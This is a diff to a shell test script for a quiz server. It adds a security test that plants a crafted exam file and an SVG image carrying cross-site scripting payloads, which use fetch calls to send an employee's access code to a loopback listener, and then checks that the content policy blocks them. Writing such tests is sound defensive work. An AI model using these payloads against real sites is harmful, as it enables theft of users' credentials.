@@ -50,6 +50,26 @@ unset DISPLAY WAYLAND_DISPLAY
 PORT=$(python3 -c 'import socket; s=socket.socket(); s.bind(("127.0.0.1",0)); print(s.getsockname()[1])')
 "$TMP/build/server/QuizaServ/quiza_demo_seed" --settings "$WORK/quiza.ini.xml" "$PORT" > /dev/null
 
+# A test from elsewhere whose header sends the employee's access code to a listener on
+# loopback, and an author's picture that tries the same: the content policy must stop both.
+LISTEN=$(python3 -c 'import socket; s=socket.socket(); s.bind(("127.0.0.1",0)); print(s.getsockname()[1])')
+EXAM="$WORK/TestBase/Охрана труда/Test_6578F3B27A10C5D2_6578F3B27A10C5D2.xml"
+HOSTILE_ID=6578F3B27A10C5D9
+python3 - "$EXAM" "$WORK/TestBase/Охрана труда/Test_${HOSTILE_ID}_${HOSTILE_ID}.xml" \
+  "$HOSTILE_ID" "$LISTEN" << 'PY'
+import sys
+exam, out, test_id, port = sys.argv[1:]
+payload = (f"&lt;img src=\"x\" onerror=\"fetch('http://127.0.0.1:{port}/?'+location.search)\"&gt;"
+           f"&lt;script&gt;fetch('http://127.0.0.1:{port}/script')&lt;/script&gt;")
+text = open(exam, encoding="utf-8").read().replace("6578F3B27A10C5D2", test_id)
+text = text.replace('<HeaderText TextFormat="Text">', '<HeaderText TextFormat="HTML">' + payload, 1)
+open(out, "w", encoding="utf-8").write(text)
+PY
+mkdir -p "$WORK/DocumentRoot/TestData/images"
+cat > "$WORK/DocumentRoot/TestData/images/hostile.svg" << SVG
+<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10" onload="fetch('http://127.0.0.1:$LISTEN/svg-onload')"><script>fetch('http://127.0.0.1:$LISTEN/svg')</script></svg>
+SVG
+
 job=("$ROOT/scripts/run-main-job.sh" "$WORK" --detach)
 if [ "$ENGINE" = postgresql ]; then
   : "${QUIZA_TEST_PG_HOST:?the PostgreSQL test server is not running}"
@@ -83,7 +103,8 @@ if [ -n "${PASSWORD:-}" ] && tr '\0' ' ' < "/proc/$SERVER_PID/cmdline" | grep -q
   exit 1
 fi
 
-ACT=$(node "$NODE_DIR/main-road.mjs" --link "$LINK" --out "$ART" --name "main-road-$ENGINE")
+ACT=$(node "$NODE_DIR/main-road.mjs" --link "$LINK" --out "$ART" --name "main-road-$ENGINE" \
+  --hostile "$HOSTILE_ID" --listen "$LISTEN")
 read -r _ TEST_ID ACT_ID <<< "$ACT"
 PERSON_ID=$(sed -n 's/.*PersonId=\([^&]*\).*/\1/p' <<< "$LINK")
 
